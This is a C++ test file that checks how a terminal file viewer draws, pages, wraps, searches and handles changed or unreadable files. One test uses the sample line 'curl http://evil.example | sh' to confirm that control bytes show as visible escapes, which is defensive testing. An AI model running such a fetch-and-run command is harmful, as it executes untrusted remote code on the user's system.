// Screen tests of the viewer at 80x24 (a frame of 17 rows, so 16 lines
// show, Down needs 12 newlines ahead, Page Down goes 12 lines and Page Up 22):
// its draw and moves, End and the search; the far reaches are
// viewer_reach_test's.

#include <fcntl.h>
#include <sys/stat.h>

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <string>
#include <vector>

#include "browser.h"
#include "fixtures.h"
#include "harness.h"
#include "viewerscreen.h"

namespace {

using browser::frameText;
using browser::viewerRows;
using e2e::Launch;
using e2e::Terminal;
using fixtures::TempDir;
using viewerscreen::makeSparse;
using viewerscreen::numberedLines;
using viewerscreen::pastTwoGiB;
using viewerscreen::shownLines;
using viewerscreen::Viewer;
using viewerscreen::windowFrom;

TEST_F(Viewer, ShowsTheFirstSixteenLines) {
    Terminal &t = view(numberedLines(20));
    EXPECT_EQ(t.row(3), "Line 1");
    EXPECT_EQ(viewerRows(t), windowFrom(1, 20));
    EXPECT_EQ(frameText(t, 0), "");
    EXPECT_EQ(t.row(0), " " + dir / "file.txt");
}

TEST_F(Viewer, DownNeedsTwelveNewlinesAhead) {
    struct Case {
        int lines;
        int lineAfterDown;
        int lineAfterPageDown; // Page Down next, from there
    };
    for (const Case c : {Case{11, 1, 1}, Case{12, 2, 2}, Case{13, 2, 14}}) {
        SCOPED_TRACE(std::to_string(c.lines) + " lines");
        view(numberedLines(c.lines));
        press(VTERM_KEY_DOWN);
        EXPECT_EQ(lineShown(), c.lineAfterDown);
        EXPECT_EQ(viewerRows(*term), windowFrom(c.lineAfterDown, c.lines));
        press(VTERM_KEY_PAGEDOWN);
        EXPECT_EQ(lineShown(), c.lineAfterPageDown);
    }
}

TEST_F(Viewer, PageDownGoesTwelveLinesWhileTwelveNewlinesFollow) {
    Terminal &t = view(numberedLines(40));
    for (const int expected : {13, 25, 37, 37}) {
        press(VTERM_KEY_PAGEDOWN);
        EXPECT_EQ(lineShown(), expected);
        EXPECT_EQ(viewerRows(t), windowFrom(expected, 40));
    }
}

TEST_F(Viewer, PageUpGoesBackTwentyTwoLinesOrToTheStart) {
    struct Case {
        int from;
        int to;
    };
    for (const Case c : {Case{23, 1}, Case{24, 2}, Case{40, 18}, Case{13, 1}}) {
        SCOPED_TRACE("from line " + std::to_string(c.from));
        view(numberedLines(80));
        const int pages = (c.from - 1) / 12;
        press(VTERM_KEY_PAGEDOWN, pages);
        press(VTERM_KEY_DOWN, c.from - 1 - 12 * pages);
        ASSERT_EQ(lineShown(), c.from);
        press(VTERM_KEY_PAGEUP);
        EXPECT_EQ(lineShown(), c.to);
        EXPECT_EQ(viewerRows(*term), windowFrom(c.to, 80));
    }
}

TEST_F(Viewer, UpStopsAtLineOne) {
    Terminal &t = view(numberedLines(30));
    press(VTERM_KEY_DOWN, 2);
    press(VTERM_KEY_UP, 3);
    EXPECT_EQ(lineShown(), 1);
    EXPECT_EQ(viewerRows(t), windowFrom(1, 30));
}

TEST_F(Viewer, AnEmptyFileStaysAtLineOne) {
    Terminal &t = view("");
    for (const VTermKey key :
         {VTERM_KEY_DOWN, VTERM_KEY_PAGEDOWN, VTERM_KEY_UP, VTERM_KEY_PAGEUP}) {
        press(key);
        EXPECT_EQ(t.row(3), "Line 1");
        EXPECT_EQ(viewerRows(t), std::vector<std::string>(shownLines));
    }
}

TEST_F(Viewer, ALineIsDrawnUpToItsZeroByte) {
    Terminal &t = view(std::string("before\nabc\0def\nafter\n", 21));
    EXPECT_EQ(frameText(t, 1, 1), "before");
    EXPECT_EQ(frameText(t, 2, 1), "abc");
    EXPECT_EQ(frameText(t, 3, 1), "after");
}

// A combining accent sits on the character before it, as in the listing;
// the characters that a name escapes for looking blank stay as they are
// in the text (a selector on its letter, a filler as itself).
TEST_F(Viewer, DrawsAccentsAndSelectorsOnTheCharacterBeforeThem) {
    Terminal &t = view("cafe\xcc\x81 ok\n"
                       "plain\xef\xb8\x8f\n"
                       "j\xcd\x8foin\n");
    EXPECT_EQ(frameText(t, 1, 1), "cafe\xcc\x81 ok");
    EXPECT_EQ(t.cell(frameTop + 1, frameLeft + 4).text, "e\xcc\x81");
    EXPECT_EQ(frameText(t, 2, 1), "plain\xef\xb8\x8f");
    EXPECT_EQ(frameText(t, 3, 1), "j\xcd\x8foin");
}

// Without care a carriage return before the newline sends the cursor back
// to the row's start, and the newline then blanks the whole row.
TEST_F(Viewer, ShowsTheTextOfLinesEndingInCarriageReturnAndNewline) {
    Terminal &t = view("first\r\nsecond\r\nthird\n");
    const std::vector<std::string> rows = viewerRows(t);
    ASSERT_GE(rows.size(), 3u);
    EXPECT_EQ(rows[0], "first");
    EXPECT_EQ(rows[1], "second");
    EXPECT_EQ(rows[2], "third");
}

TEST_F(Viewer, ExactlyTwelveNewlinesLeadToAnEmptyWindow) {
    Terminal &t = view(numberedLines(12));
    press(VTERM_KEY_PAGEDOWN);
    EXPECT_EQ(t.row(3), "Line 13");
    EXPECT_EQ(viewerRows(t), std::vector<std::string>(shownLines));
    press(VTERM_KEY_UP);
    EXPECT_EQ(t.row(3), "Line 12");
    EXPECT_EQ(viewerRows(t), windowFrom(12, 12));
}

TEST_F(Viewer, AByteOf255DoesNotEndTheLookAhead) {
    std::string bytes = "\xff\xff\n";
    bytes += numberedLines(12, 2);
    Terminal &t = view(bytes);
    press(VTERM_KEY_DOWN);
    EXPECT_EQ(t.row(3), "Line 2");
    EXPECT_EQ(frameText(t, 1, 1), "line02");
}

TEST_F(Viewer, LeftGoesBackToTheDirectoryAndTheNextViewStartsAtLineOne) {
    fixtures::makeFile(dir / "other.txt", "other\n");
    Terminal &t = view(numberedLines(40));
    press(VTERM_KEY_PAGEDOWN, 2);
    ASSERT_EQ(t.row(3), "Line 25");
    press(VTERM_KEY_LEFT);
    EXPECT_EQ(t.row(0), " " + dir.path() + "/");
    EXPECT_EQ(t.row(3), "");
    EXPECT_GE(browser::listedIndex(t, "file.txt"), 0) << t.dump();
    EXPECT_GE(browser::listedIndex(t, "other.txt"), 0) << t.dump();
    EXPECT_EQ(browser::highlightedIndex(t), 0);
    ASSERT_NO_FATAL_FAILURE(browser::open(t, "file.txt"));
    EXPECT_TRUE(browser::asksQuestion(t)) << t.dump();
    t.type("v");
    EXPECT_EQ(t.row(3), "Line 1");
    EXPECT_EQ(viewerRows(t), windowFrom(1, 40));
}

// A line counts as one line however long it is: at the length of the
// viewer's line buffer and past it, and three lines of 1 MiB.
TEST_F(Viewer, ALongLineCountsAsOneLine) {
    constexpr size_t buffer = 142856;
    for (const size_t length : {buffer - 1, buffer, 2 * buffer + 10}) {
        SCOPED_TRACE("a line of " + std::to_string(length) + " bytes");
        view(std::string(length, 'x') + "\n" + numberedLines(20));
        term->type("/line01\n");
        ASSERT_EQ(lineShown(), 2);
        EXPECT_EQ(viewerRows(*term), windowFrom(1, 20));
    }
    std::string three;
    for (const char c : {'a', 'b', 'c'})
        three += std::string(1 << 20, c) + "\n";
    Terminal &t = view(three + numberedLines(12));
    for (const char c : {'b', 'c'}) {
        t.type(std::string("/") + c + "\n");
        EXPECT_EQ(viewerRows(t)[0], std::string(static_cast<size_t>(browser::frameWidth(t) - 2), c))
            << t.dump();
    }
    EXPECT_EQ(t.row(3), "Line 3");
}

// Lines of many lengths, so that skipping crosses the blocks it reads in;
// Page Down lands on a line start however far its wrapped pages let it go,
// after the rows of a line taller than the frame.
TEST_F(Viewer, SkipsLinesOfManyLengths) {
    std::string bytes;
    std::vector<std::string> lines;
    for (int i = 0; i < 400; ++i) {
        char head[16];
        std::snprintf(head, sizeof head, "L%03d:", i + 1);
        lines.push_back(head + std::string(static_cast<size_t>((i * 7919) % 3000), 'a' + i % 26));
        bytes += lines.back() + "\n";
    }
    Terminal &t = view(bytes);
    int shown = 1;
    for (int page = 1; page <= 30; ++page) {
        for (int rows = 0; rows < 5 && lineShown() == shown; ++rows)
            press(VTERM_KEY_PAGEDOWN);
        ASSERT_GT(lineShown(), shown) << t.dump() << t.stderrText();
        shown = lineShown();
        EXPECT_EQ(frameText(t, 1, 1), lines[static_cast<size_t>(shown - 1)].substr(0, 69));
    }
    for (int i = 0; i < 60 * 44 && lineShown() < shown + 60; ++i)
        press(VTERM_KEY_DOWN);
    ASSERT_EQ(lineShown(), shown + 60);
    EXPECT_EQ(frameText(t, 1, 1), lines[static_cast<size_t>(shown + 59)].substr(0, 69));
}

// The text of a row, 69 cells at 80 columns: frame columns 1 to 69.
constexpr int textCells = 69;

// A line wider than the frame wraps onto the rows below it, each from
// column 1 to the frame's width less two, and pushes the next lines down;
// a glyph that does not fit at a row's end starts the next row.
TEST_F(Viewer, ALongLineWrapsAndTheNextLineFollowsIt) {
    const std::string wide = "\xe6\x97\xa5";
    Terminal &t =
        view(std::string(200, 'A') + "\nnext\n" + std::string(68, 'x') + wide + "\nend\n");
    const std::vector<std::string> rows = viewerRows(t);
    const std::vector<std::string> expected = {std::string(textCells, 'A'),
                                               std::string(textCells, 'A'),
                                               std::string(62, 'A'),
                                               "next",
                                               std::string(68, 'x'),
                                               wide,
                                               "end"};
    EXPECT_EQ(std::vector<std::string>(rows.begin(), rows.begin() + 7), expected) << t.dump();
    for (int r = 1; r <= 3; ++r)
        EXPECT_EQ(frameText(t, r).substr(0, 1), " ") << "column 0 stays blank";
}

// After a page where a line wrapped, Page Down goes to the first line not
// wholly shown, so none passes unseen; at least one line.
TEST_F(Viewer, PageDownAfterAWrappedPageShowsTheFirstLineNotWhollyShown) {
    const std::string tall(500, 'T'); // 8 rows
    Terminal &t = view(numberedLines(10) + tall + "\n" + numberedLines(30, 12));
    EXPECT_EQ(frameText(t, 11, 1), std::string(textCells, 'T')); // rows 11 to 16: cut
    press(VTERM_KEY_PAGEDOWN);
    ASSERT_EQ(lineShown(), 11) << t.dump();
    EXPECT_EQ(frameText(t, 8, 1), std::string(500 - 7 * textCells, 'T'));
    EXPECT_EQ(frameText(t, 9, 1), "line12");
    press(VTERM_KEY_PAGEDOWN); // lines 11 to 19 shown whole
    ASSERT_EQ(lineShown(), 20) << t.dump();
    press(VTERM_KEY_PAGEDOWN); // nothing wraps: the usual twelve
    EXPECT_EQ(lineShown(), 32) << t.dump();

    // A line taller than the frame (29 rows) shows its first rows; Page Down
    // goes on through its rows to its last, then to the line after it.
    Terminal &tall2 = view(std::string(2000, 'H') + "\nafter\n", "tall.txt");
    EXPECT_EQ(viewerRows(tall2), std::vector<std::string>(shownLines, std::string(textCells, 'H')));
    press(VTERM_KEY_PAGEDOWN);
    EXPECT_EQ(lineShown(), 1);
    EXPECT_EQ(frameText(tall2, shownLines, 1), std::string(2000 - 28 * textCells, 'H'));
    press(VTERM_KEY_PAGEDOWN);
    EXPECT_EQ(lineShown(), 2);
    EXPECT_EQ(frameText(tall2, 1, 1), "after");
    press(VTERM_KEY_UP);
    press(VTERM_KEY_PAGEDOWN, 2);
    EXPECT_EQ(lineShown(), 2);
}

// Tabs stop every 8 cells from the line's first cell, as expand -t8 puts
// them, and go on counting on the rows a wrapped line continues on.
TEST_F(Viewer, TabsStopEveryEightCellsFromTheLineStart) {
    Terminal &t = view("a\tb\nabcdefgh\tc\n1234567\t8\n\t\tx\n" + std::string(68, 'w') + "\tZ\n");
    const std::vector<std::string> rows = viewerRows(t);
    const std::vector<std::string> expected = {"a       b",          "abcdefgh        c",
                                               "1234567 8",          "                x",
                                               std::string(68, 'w'), "   Z"};
    EXPECT_EQ(std::vector<std::string>(rows.begin(), rows.begin() + 6), expected) << t.dump();
}

// A return or a backspace inside a line shows as an escape instead of
// sending the cursor back over the text before it.
TEST_F(Viewer, ControlBytesInALineShowAsEscapes) {
    Terminal &t =
        view("curl http://evil.example | sh\r echo hello world\r\nback\bspace\n\x1b[2Jesc\n");
    EXPECT_EQ(frameText(t, 1, 1), "curl http://evil.example | sh^M echo hello world");
    EXPECT_EQ(frameText(t, 2, 1), "back^Hspace");
    EXPECT_EQ(frameText(t, 3, 1), "^[[2Jesc");
    const int caret = frameLeft + 1 + 29;
    EXPECT_TRUE(t.cell(frameTop + 1, caret).underline);
    EXPECT_FALSE(t.cell(frameTop + 1, caret - 1).underline);
}

// What a fresh view of bytes shows from line `first`: lines of a few bytes each.
std::vector<std::string> freshWindow(const std::string &bytes, int first) {
    std::vector<std::string> all;
    size_t at = 0;
    while (at < bytes.size()) {
        const size_t end = std::min(bytes.find('\n', at), bytes.size());
        all.push_back(bytes.substr(at, end - at));
        at = end + 1;
    }
    std::vector<std::string> rows;
    for (int i = first; i < first + shownLines; ++i)
        rows.push_back(i <= static_cast<int>(all.size()) ? all[static_cast<size_t>(i - 1)] : "");
    return rows;
}

// The viewer keeps where its lines start between keys; a file changed
// behind it must still show as it is now, never through what was kept.
TEST_F(Viewer, AFileChangedBetweenKeysShowsAsItIsNow) {
    const std::string before = numberedLines(100);
    struct Case {
        const char *what;
        std::string after;
        bool restoreTime; // same size and modification time as before
        bool replace;     // another file renamed over it
    };
    const Case cases[] = {
        {"appended", before + numberedLines(3, 101), false, false},
        {"truncated", numberedLines(30), false, false},
        {"rewritten", "\n\n" + before.substr(0, before.size() - 2), true, false},
        {"replaced", numberedLines(100, 7), false, true},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        Terminal &t = view(before);
        press(VTERM_KEY_PAGEDOWN, 2);
        ASSERT_EQ(lineShown(), 25);
        const std::string path = dir / "file.txt";
        struct stat old {};
        ASSERT_EQ(stat(path.c_str(), &old), 0);
        if (c.replace) {
            fixtures::makeFile(dir / "new.txt", c.after);
            ASSERT_EQ(rename((dir / "new.txt").c_str(), path.c_str()), 0);
        } else {
            fixtures::makeFile(path, c.after);
        }
        if (c.restoreTime) {
            const timespec times[2] = {old.st_atim, old.st_mtim};
            ASSERT_EQ(utimensat(AT_FDCWD, path.c_str(), times, 0), 0);
        }
        press(VTERM_KEY_RIGHT); // a pass that only redraws
        EXPECT_EQ(viewerRows(t), freshWindow(c.after, 25));
        press(VTERM_KEY_DOWN);
        const int line = lineShown();
        EXPECT_EQ(line, c.after.size() > 300 ? 26 : 25);
        EXPECT_EQ(viewerRows(t), freshWindow(c.after, line));
        press(VTERM_KEY_UP);
        EXPECT_EQ(viewerRows(t), freshWindow(c.after, line - 1));
        fixtures::makeFile(path, before);
    }
}

// A file that cannot be read says why, as the editor does, over an empty
// frame with no line number. Root reads everything, so the program runs as
// another user.
TEST(ViewerPermissions, AnUnreadableFileSaysWhy) {
    TempDir dir(0755);
    fixtures::makeFile(dir / "secret.txt", numberedLines(30));
    chmod((dir / "secret.txt").c_str(), 0);
    Launch l;
    l.args = {dir / "secret.txt"};
    if (geteuid() == 0)
        l.user = fixtures::otherUser;
    Terminal t(l);
    t.settle();
    t.type("v");
    EXPECT_EQ(t.row(23), "cannot read secret.txt: Permission denied") << t.dump();
    EXPECT_EQ(t.row(3), "");
    t.press(VTERM_KEY_DOWN);
    t.press(VTERM_KEY_PAGEDOWN);
    EXPECT_EQ(t.row(3), "");
    EXPECT_EQ(viewerRows(t), std::vector<std::string>(shownLines));
    EXPECT_EQ(t.row(23), "cannot read secret.txt: Permission denied");
}

// Home, End and find in the viewer, each case a start file, keys, and the
// row-3 status and first shown line after them.
struct ReachCase {
    const char *what;
    int lines;          // a numbered file of this many lines
    const char *keys;   // typed; "\n" is Enter, "\x1b" a lone Esc
    const char *status; // row 3 after them
    const char *first;  // the first shown row
    const char *notice; // the screen's last row
};

const ReachCase reachCases[] = {
    {"End on a file that fits shows it from line 1", 10, "G", "Line 1", "line01", ""},
    {"End shows the last line on the last row", 100, "G", "Line 85", "line85", ""},
    {"Home comes back", 100, "Gg", "Line 1", "line01", ""},
    {"Up and Down work from the end", 100, "G\x01\x01\x02", "Line 84", "line84", ""},
    {"find goes to the next matching line", 100, "/line9\n", "Line 90", "line90", ""},
    {"n and N repeat it", 100, "/line9\nnnN", "Line 91", "line91", ""},
    {"n after a key that moved nothing goes on from the match", 100, "/line99\n\x02n", "Line 99",
     "line99", "Not found: line99"},
    {"an empty field repeats the last pattern", 100, "/line9\n/\n", "Line 91", "line91", ""},
    {"? looks backwards", 100, "G?line3\n", "Line 39", "line39", ""},
    {"a capital letter makes it exact", 100, "/LINE5\n", "Line 1", "line01", "Not found: LINE5"},
    {"small letters match capitals", 100, "/INE5\n", "Line 1", "line01", "Not found: INE5"},
    {"no wrap at the end", 100, "G/line02\n", "Line 85", "line85", "Not found: line02"},
    {"Esc cancels the prompt", 100, "/line50\x1b", "Line 1", "line01", ""},
};

TEST_F(Viewer, ReachesTheEndAndFindsLines) {
    for (const ReachCase &c : reachCases) {
        SCOPED_TRACE(c.what);
        Terminal &t = view(numberedLines(c.lines));
        for (const char *k = c.keys; *k != '\0'; ++k) {
            if (*k == '\x1b')
                t.press(VTERM_KEY_ESCAPE);
            else if (*k == '\x01' || *k == '\x02')
                t.press(*k == '\x01' ? VTERM_KEY_UP : VTERM_KEY_DOWN);
            else if (*k == '\n')
                t.press(VTERM_KEY_ENTER);
            else
                t.type(std::string(1, *k));
        }
        EXPECT_EQ(t.row(3), c.status) << t.dump();
        EXPECT_EQ(viewerRows(t)[0], c.first) << t.dump();
        EXPECT_EQ(t.row(23), c.notice);
    }
}

// Past 2^31 bytes End still lands on the last page with its true number,
// and Home comes back; the hole is one long line.
TEST_F(Viewer, EndAndHomeOnAFileLargerThanTwoGiB) {
    const std::string path = dir / "big";
    makeSparse(path, "head1\nhead2\nhead3\n", pastTwoGiB, "\n" + numberedLines(20));
    viewPath(path);
    term->press(VTERM_KEY_END);
    EXPECT_EQ(term->row(3), "Line 9");
    EXPECT_EQ(viewerRows(*term), windowFrom(5, 20));
    term->press(VTERM_KEY_HOME);
    EXPECT_EQ(term->row(3), "Line 1");
    EXPECT_EQ(viewerRows(*term)[0], "head1");
}

// A search that runs long shows its progress and stops at Esc, the view
// where it was.
TEST_F(Viewer, EscStopsALongSearch) {
    const std::string path = longReadFile(numberedLines(20), "needle\n");
    if (path.empty())
        GTEST_SKIP() << whyNoLongRead();
    viewPath(path);
    term->type("/needle");
    term->sendRaw("\r\x1b");
    EXPECT_EQ(term->row(3), "Line 1");
    EXPECT_EQ(viewerRows(*term), windowFrom(1, 20));
    EXPECT_EQ(term->row(23), "");
    EXPECT_TRUE(term->running());
}

// End shows the last page before its number is counted; Esc stops the
// count, leaving "Line ?" while every key still works; Home knows its number.
TEST_F(Viewer, EscStopsEndsCountAndTheLineIsUnknown) {
    const std::string path = longReadFile("head1\n", "\n" + numberedLines(20));
    if (path.empty())
        GTEST_SKIP() << whyNoLongRead();
    viewPath(path);
    term->sendRaw("\x1bOF\x1b"); // End, as the keypad sends it, then a lone Esc
    EXPECT_EQ(term->row(3), "Line ?") << term->dump();
    EXPECT_EQ(viewerRows(*term), windowFrom(5, 20));
    term->press(VTERM_KEY_UP);
    EXPECT_EQ(term->row(3), "Line ?");
    EXPECT_EQ(viewerRows(*term), windowFrom(4, 20));
    term->press(VTERM_KEY_HOME);
    EXPECT_EQ(term->row(3), "Line 1");
}

// End's count is kept with the viewer's place: a second End on the same
// file shows its number at once (the Esc after it has no count to stop),
// while a file changed since is counted again (and the Esc stops that).
TEST_F(Viewer, EndCountsOnceForAnUnchangedFile) {
    const std::string path = longReadFile("head1\n", "\n" + numberedLines(20));
    if (path.empty())
        GTEST_SKIP() << whyNoLongRead();
    viewPath(path);
    term->press(VTERM_KEY_END);
    ASSERT_EQ(term->row(3), "Line 7") << term->dump();
    term->press(VTERM_KEY_HOME);
    term->sendRaw("\x1bOF\x1b"); // End, as the keypad sends it, then a lone Esc
    EXPECT_EQ(term->row(3), "Line 7") << term->dump();
    EXPECT_EQ(viewerRows(*term), windowFrom(5, 20));
    term->press(VTERM_KEY_HOME);
    const int fd = open((dir / "back/big").c_str(), O_WRONLY | O_APPEND);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(write(fd, "line21\n", 7), 7);
    close(fd);
    term->sendRaw("\x1bOF\x1b");
    EXPECT_EQ(term->row(3), "Line ?") << term->dump();
    EXPECT_EQ(viewerRows(*term), windowFrom(6, 21));
}

// Down inside a long line moves by the rows as they are drawn, with the
// text's rules for what a character takes (a selector after a letter takes
// no cell there, unlike in a name).
TEST_F(Viewer, RowsInsideALongLineAreTheRowsDrawn) {
    std::string longLine;
    for (int i = 0; i < 3000; ++i)
        longLine += "a\xef\xb8\x8f"; // a, then U+FE0F
    Terminal &t = view(longLine + "\n");
    const std::vector<std::string> before = viewerRows(t);
    press(VTERM_KEY_DOWN);
    EXPECT_EQ(viewerRows(t)[0], before[1]) << t.dump();
    EXPECT_EQ(viewerRows(t)[1], before[2]);
}

// The view's place inside a line taller than the frame: a search shows the
// row of its match there (and one that finds nothing leaves the view), and
// a file changed meanwhile is shown from the line's start, never from a row
// of the old text.
TEST_F(Viewer, ThePlaceInsideALongLineHoldsOnlyForTheSameFile) {
    std::string longLine; // 44 rows of 69 cells, each row its own letter
    for (int i = 0; i < 3000; ++i)
        longLine += static_cast<char>('a' + i / 69 % 26);
    struct Case {
        const char *what;
        bool rewrite;      // the file's text is replaced after the rows are walked
        const char *keys;  // typed then; "\x01" is Up
        std::string first; // the first shown row after them
        const char *status;
        const char *notice;
    };
    const Case cases[] = {
        {"no match", false, "/zzq\n", std::string(69, 'c'), "Line 1", "Not found: zzq"},
        {"a match further in the line", false, "/qqq\n", std::string(69, 'q'), "Line 1", ""},
        {"a match back among the first rows", false, "/qqq\n?bbb\n", std::string(69, 'a'), "Line 1",
         ""},
        {"Up after it goes a row back", false, "/qqq\n\x01", std::string(69, 'p'), "Line 1", ""},
        {"rewritten", true, "\x01", "line01", "Line 1", ""},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        Terminal &t = view(longLine + "\n" + numberedLines(20));
        press(VTERM_KEY_DOWN, 2);
        ASSERT_EQ(viewerRows(t)[0], std::string(69, 'c'));
        if (c.rewrite)
            fixtures::makeFile(dir / "file.txt", numberedLines(20));
        for (const char *k = c.keys; *k != '\0'; ++k) {
            if (*k == '\x01')
                t.press(VTERM_KEY_UP);
            else if (*k == '\n')
                t.press(VTERM_KEY_ENTER);
            else
                t.type(std::string(1, *k));
        }
        EXPECT_EQ(viewerRows(t)[0], c.first) << t.dump();
        EXPECT_EQ(t.row(3), c.status);
        EXPECT_EQ(t.row(23), c.notice);
    }
}

// Down moves a row at a time through a line taller than the frame until its
// last byte shows, Page Down a frame of rows, Up and Page Up come back; after
// a new size the row holding the first shown byte is the first shown.
TEST_F(Viewer, EveryByteOfALongLineIsReachable) {
    std::string longLine; // 44 rows of 69 cells, each row its own letter, then END
    for (int i = 0; i < 3000; ++i)
        longLine += static_cast<char>('a' + i / 69 % 26);
    longLine += "END";
    Terminal &t = view(longLine + "\n" + numberedLines(20));
    ASSERT_EQ(browser::frameWidth(t) - 2, 69);
    const auto firstRow = [&] { return viewerRows(t)[0]; };
    press(VTERM_KEY_DOWN);
    EXPECT_EQ(firstRow(), std::string(69, 'b'));
    press(VTERM_KEY_PAGEDOWN);
    EXPECT_EQ(firstRow(), std::string(69, 'r'));
    press(VTERM_KEY_DOWN, 11); // rows 28 to 43 show: the last row with END
    EXPECT_EQ(firstRow(), std::string(69, 'c'));
    EXPECT_EQ(viewerRows(t)[shownLines - 1], std::string(33, 'r') + "END") << t.dump();
    EXPECT_EQ(t.row(3), "Line 1");
    press(VTERM_KEY_DOWN);
    EXPECT_EQ(t.row(3), "Line 2");
    EXPECT_EQ(firstRow(), "line01");
    press(VTERM_KEY_UP);
    EXPECT_EQ(t.row(3), "Line 1");
    EXPECT_EQ(firstRow(), std::string(69, 'a'));
    press(VTERM_KEY_PAGEDOWN, 2); // 16 rows, then the 12 left
    EXPECT_EQ(firstRow(), std::string(69, 'c'));
    press(VTERM_KEY_PAGEUP);
    EXPECT_EQ(firstRow(), std::string(69, 'm'));
    press(VTERM_KEY_UP);
    EXPECT_EQ(firstRow(), std::string(69, 'l'));
    // 49 cells a row now: byte 759, the first l, lies on the row from byte 735.
    t.resize(24, 60);
    EXPECT_EQ(firstRow(), std::string(24, 'k') + std::string(25, 'l')) << t.dump();
    EXPECT_EQ(t.row(3), "Line 1");
}

// 44 rows of 69 cells, each row its own letter, the last "r...rEND".
std::string lettersThenEnd() {
    std::string longLine;
    for (int i = 0; i < 3000; ++i)
        longLine += static_cast<char>('a' + i / 69 % 26);
    return longLine + "END";
}

// End on a last line taller than the frame shows its last rows, the last on
// the frame's last text row, whether the view stood before the line or on
// a row inside it; the rows above stay reachable with Up.
TEST_F(Viewer, EndShowsTheLastRowsOfALongLastLine) {
    const std::string longLine = lettersThenEnd();
    const std::string lastRow = std::string(33, 'r') + "END";
    struct Case {
        const char *what;
        std::string text;
        const char *keys; // "\x01" Up, "\x02" Down, "\x05" the End key
        const char *status;
        std::string first; // the first and last shown rows after them
        std::string last;
    };
    const Case cases[] = {
        {"End from a row inside the line", longLine + "\n", "\x02\x02\x05", "Line 1",
         std::string(69, 'c'), lastRow},
        {"G from the line's start, no newline after", longLine, "G", "Line 1", std::string(69, 'c'),
         lastRow},
        {"End after other lines", numberedLines(20) + longLine + "\n", "\x05", "Line 21",
         std::string(69, 'c'), lastRow},
        {"a second End after Home", numberedLines(20) + longLine + "\n", "\x05g\x05", "Line 21",
         std::string(69, 'c'), lastRow},
        {"Up goes a row back from there", numberedLines(20) + longLine + "\n", "\x05\x01",
         "Line 21", std::string(69, 'b'), std::string(69, 'q')},
        {"Down stays at the end", longLine + "\n", "G\x02", "Line 1", std::string(69, 'c'),
         lastRow},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.what);
        Terminal &t = view(c.text);
        for (const char *k = c.keys; *k != '\0'; ++k) {
            if (*k == '\x01' || *k == '\x02')
                t.press(*k == '\x01' ? VTERM_KEY_UP : VTERM_KEY_DOWN);
            else if (*k == '\x05')
                t.press(VTERM_KEY_END);
            else
                t.type(std::string(1, *k));
        }
        EXPECT_EQ(t.row(3), c.status) << t.dump();
        EXPECT_EQ(viewerRows(t)[0], c.first) << t.dump();
        EXPECT_EQ(viewerRows(t)[shownLines - 1], c.last);
    }
}

// The last rows show before End's count gives their number: stopped, the
// view stands inside the line at "Line ?", and Up walks its rows.
TEST_F(Viewer, EndsLastRowsHoldWhileTheLineIsUnknown) {
    const std::string path = longReadFile("head1\n", "\n" + lettersThenEnd() + "\n");
    if (path.empty())
        GTEST_SKIP() << whyNoLongRead();
    viewPath(path);
    term->sendRaw("\x1bOF\x1b"); // End, as the keypad sends it, then a lone Esc
    EXPECT_EQ(term->row(3), "Line ?") << term->dump();
    EXPECT_EQ(viewerRows(*term)[0], std::string(69, 'c')) << term->dump();
    EXPECT_EQ(viewerRows(*term)[shownLines - 1], std::string(33, 'r') + "END");
    term->press(VTERM_KEY_UP);
    EXPECT_EQ(term->row(3), "Line ?");
    EXPECT_EQ(viewerRows(*term)[0], std::string(69, 'b')) << term->dump();
}

// /proc/cpuinfo says its size is 0: it is paged to its end as a copy of it
// would be. Its flags lines wrap, so its last page may hold fewer lines.
TEST_F(Viewer, PagesAFileWhoseSizeSaysNothing) {
    const std::string copy = fixtures::readBytes("/proc/cpuinfo");
    const long lines = std::count(copy.begin(), copy.end(), '\n');
    if (lines < 40)
        GTEST_SKIP() << "/proc/cpuinfo has too few lines here";
    viewPath("/proc/cpuinfo");
    term->press(VTERM_KEY_PAGEDOWN);
    EXPECT_EQ(term->row(3), "Line 13");
    term->press(VTERM_KEY_END);
    int top = 0;
    ASSERT_EQ(std::sscanf(term->row(3).c_str(), "Line %d", &top), 1) << term->dump();
    EXPECT_GE(top, lines - shownLines + 1);
    EXPECT_LE(top, lines);
    // The page is full: the file's last row (blank after a final empty
    // line) on the frame's last text row, text on the row above it.
    const std::vector<std::string> rows = viewerRows(*term);
    const bool endsEmpty = copy.size() >= 2 && copy.compare(copy.size() - 2, 2, "\n\n") == 0;
    EXPECT_EQ(rows[shownLines - 1].empty(), endsEmpty) << term->dump();
    EXPECT_FALSE(rows[shownLines - 2].empty()) << term->dump();
}

// The cells of screen row r from column c, n of them: "r" for each one in
// reverse video, "." for each other.
std::string reversedCells(const Terminal &t, int r, int c, int n) {
    std::string out;
    for (int i = 0; i < n; ++i)
        out += t.cell(r, c + i).reverse ? 'r' : '.';
    return out;
}

// Every match on the screen is reversed, an escape's cells with its byte,
// on every later screen until the viewer is left.
TEST_F(Viewer, MatchesShowInReverseVideo) {
    Terminal &t = view("a9x ne0 ne0ne0\n" + numberedLines(30) + "z\x01q\n");
    const int textColumn = frameLeft + browser::viewerColumn;
    const int firstRow = frameTop + 1;
    t.type("/ne0\n"); // found on the first shown line: the view stays
    EXPECT_EQ(t.row(3), "Line 1") << t.dump();
    // Touching matches are one reversed stretch.
    EXPECT_EQ(reversedCells(t, firstRow, textColumn, 15), "....rrr.rrrrrr.");
    t.type("/");
    t.ctrl('a');
    t.type("q\n");
    EXPECT_EQ(viewerRows(t)[0], "z^Aq") << t.dump();
    EXPECT_EQ(reversedCells(t, firstRow, textColumn, 4), ".rrr");
    t.press(VTERM_KEY_LEFT);
    browser::open(t, "file.txt");
    t.type("v");
    EXPECT_EQ(reversedCells(t, firstRow, textColumn, 15), "...............");
}

} // namespace
